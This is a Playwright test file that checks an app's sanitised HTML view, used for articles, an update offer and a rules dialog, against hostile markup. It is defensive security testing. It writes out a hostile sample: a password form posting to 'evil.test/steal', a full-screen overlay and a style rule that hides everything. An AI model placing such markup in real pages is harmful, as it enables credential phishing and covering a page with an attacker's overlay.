import assert from 'node:assert/strict';
import type { Locator, Page } from 'playwright-core';
import { HTML_PAYLOADS } from '../src/test/html_payloads';
import { checkA11y } from './a11y';
import {
  clearPlatformCalls,
  nav,
  openApp,
  platformCalls,
  screenshot,
  standIn,
  systemBack,
  test,
} from './harness';

const ROUTE = '/testHtmlView';
const FORBIDDEN =
  'script, style, link, base, meta, form, input, button, textarea, select, iframe, frame, object, embed, svg, math, template, dialog';

type WithMarks = { __pwned?: unknown };

/** Answers every request to the outside test hosts with a tiny picture, and lists them. */
async function recordOutside(page: Page): Promise<string[]> {
  const seen: string[] = [];
  const png = Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mP8/x8AAwMCAO+ip1sAAAAASUVORK5CYII=',
    'base64',
  );
  await page.route(/^https?:\/\/(evil|example)\.test\//, (route) => {
    seen.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'image/png', body: png });
  });
  return seen;
}

/** Whether a tap at the element's centre lands on it (nothing covers it). */
const reachable = (target: Locator) =>
  target.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
    return r.width > 0 && r.height > 0 && hit !== null && el.contains(hit);
  });

/** Points of the screen where a tap lands inside the view although the point lies outside it. */
const escapes = (view: Locator) =>
  view.evaluate(async (el) => {
    await Promise.all([...el.querySelectorAll('img')].map((i) => i.decode().catch(() => {})));
    const box = el.getBoundingClientRect();
    const scroll = el.parentElement!.getBoundingClientRect();
    const top = Math.max(box.top, scroll.top) - 1;
    const bottom = Math.min(box.bottom, scroll.bottom) + 1;
    const out: string[] = [];
    for (let y = 2; y < innerHeight; y += 20)
      for (let x = 2; x < innerWidth; x += 20) {
        const inside = x >= box.left - 1 && x <= box.right + 1 && y >= top && y <= bottom;
        const hit = document.elementFromPoint(x, y);
        if (!inside && hit && el.contains(hit)) out.push(`${x},${y} in ${JSON.stringify(box)}`);
      }
    return out;
  });

/** The look of the app's own bar and page, to compare before and after a payload. */
const appLook = (page: Page) =>
  page.evaluate(() => {
    const pick = (el: Element | null) => {
      if (!el) return 'missing';
      const s = getComputedStyle(el);
      return [s.display, s.visibility, s.opacity, s.color, s.backgroundColor, s.fontSize].join();
    };
    const route = document.querySelector('[data-route="/testHtmlView"]');
    return [
      pick(document.body),
      pick(route?.querySelector('header') ?? null),
      pick(route?.querySelector('button[aria-label="返回"]') ?? null),
    ];
  });

test('forty hostile payloads in the HTML view: nothing runs, submits or covers the app, links open outside', async ({
  page,
  context,
}) => {
  const outside = await recordOutside(page);
  await openApp(page, { consented: true });
  await nav.waitFor(page, '/commonPage');
  // Loads the sanitiser once; from then on the view draws in its first render.
  await nav.push(page, ROUTE, {
    html: '<p>预热</p><img src="http://example.test/p.png"><table><tr><td>格</td></tr></table>',
  });
  await page.getByText('预热').waitFor();
  await checkA11y(page, 'the HTML view');
  const look = await appLook(page);
  await nav.back(page);
  const startUrl = page.url();

  for (const payload of HTML_PAYLOADS) {
    const what = payload.name;
    outside.length = 0;
    await clearPlatformCalls(page);
    await nav.push(page, ROUTE, { html: payload.html });
    await nav.waitFor(page, ROUTE);
    const screen = page.locator(`[data-route="${ROUTE}"]`);
    const view = screen.getByTestId('html-view');
    await screen.getByText('下文').waitFor();
    await page.waitForTimeout(150);

    if (payload.text) await view.getByText(payload.text).first().waitFor();
    assert.equal(await view.locator(FORBIDDEN).count(), 0, `${what}: forbidden elements`);
    assert.equal(await page.locator('base, meta[http-equiv]').count(), 0, `${what}: base or meta`);
    assert.deepEqual(await escapes(view), [], `${what}: the view reaches outside itself`);
    const back = screen.getByRole('button', { name: '返回' });
    assert.ok(await reachable(back), `${what}: the back button is covered`);
    assert.deepEqual(await appLook(page), look, `${what}: the app was restyled`);

    const links = view.locator('a');
    for (let i = 0; i < (await links.count()); i++) await links.nth(i).click();
    await page.waitForTimeout(50);
    const launched = (await platformCalls(page, 'launcher', 'launch')).map((c) => c.args[0]);
    assert.deepEqual(launched, payload.links ?? [], `${what}: links launched`);
    const pictures = outside.filter((u) => u.endsWith('.png'));
    assert.deepEqual(pictures, payload.pictures ?? [], `${what}: pictures fetched`);
    assert.deepEqual(
      outside.filter((u) => !u.endsWith('.png')),
      [],
      `${what}: outside requests`,
    );
    assert.equal(await page.evaluate(() => (window as WithMarks).__pwned), undefined, what);
    assert.equal(page.url(), startUrl, `${what}: the page address changed`);
    assert.equal(context.pages().length, 1, `${what}: another page opened`);
    assert.deepEqual(await nav.stack(page), ['/commonPage', ROUTE], `${what}: the route stack`);
    if (payload.name === 'fixed box over the screen') await screenshot(page, 'html-view-fixed-box');
    await nav.back(page);
    await nav.waitFor(page, '/commonPage');
  }
});

const HOSTILE =
  '<p>说明 <a href="https://example.test/rules">活动详情</a></p>' +
  '<style>* { display: none !important; }</style>' +
  '<div style="position:fixed;top:3em;left:0;width:100vw;height:100vh;z-index:2147483647;background:#f00">盖住</div>' +
  '<form action="http://evil.test/steal"><input type="password"><button>提交</button></form>';

test('the article viewer, the update offer and the rules dialog all draw through the locked-down view', async ({
  page,
}) => {
  await recordOutside(page);
  await standIn.version({ is_update: 1, forced_update: 1, version: '2.0.0', content: HOSTILE });
  await openApp(page, { consented: true });

  // The forced update offer: its buttons stay on top of anything in the notes.
  const offer = page.getByTestId('upload-apk-dialog');
  await offer.getByText('活动详情').waitFor();
  for (const label of ['暂不更新', '立即更新'])
    assert.ok(await reachable(offer.getByText(label, { exact: true })), `${label} is covered`);
  assert.equal(await offer.getByTestId('html-view').locator(FORBIDDEN).count(), 0);
  await screenshot(page, 'html-view-update-offer');
  await systemBack(page);
  await offer.waitFor({ state: 'detached' });

  // The article viewer.
  await standIn.force({
    path: '/article/articles/9',
    status: 200,
    body: JSON.stringify({ data: { id: 9, content: HOSTILE } }),
  });
  await nav.push(page, '/commonPage/articleDetailPage', { articleId: 9, title: '活动规则' });
  const article = page.getByTestId('article-detail-page');
  await article.getByText('活动详情').waitFor();
  assert.ok(await reachable(article.getByRole('button', { name: '返回' })), 'back is covered');
  assert.equal(await article.getByTestId('html-view').locator(FORBIDDEN).count(), 0);
  await article.getByText('活动详情').click();
  await page.waitForTimeout(50);
  assert.deepEqual(
    (await platformCalls(page, 'launcher', 'launch')).map((c) => c.args[0]),
    ['https://example.test/rules'],
  );
  assert.equal(await nav.currentRoute(page), '/commonPage/articleDetailPage');
  await nav.back(page);

  // The blind-box rules dialog.
  await clearPlatformCalls(page);
  await nav.push(page, ROUTE, { html: HOSTILE, rules: true });
  const rules = page.getByRole('dialog').filter({ hasText: '活动规则' });
  await rules.getByText('活动详情').waitFor();
  assert.ok(await reachable(rules.getByAltText('关闭')), 'the close icon is covered');
  assert.equal(await rules.getByTestId('html-view').locator(FORBIDDEN).count(), 0);
  await screenshot(page, 'html-view-rules-dialog');
  await rules.getByText('活动详情').click();
  await page.waitForTimeout(50);
  assert.deepEqual(
    (await platformCalls(page, 'launcher', 'launch')).map((c) => c.args[0]),
    ['https://example.test/rules'],
  );
  await rules.getByAltText('关闭').click();
  await rules.waitFor({ state: 'detached' });
  assert.equal(await nav.currentRoute(page), ROUTE);
});
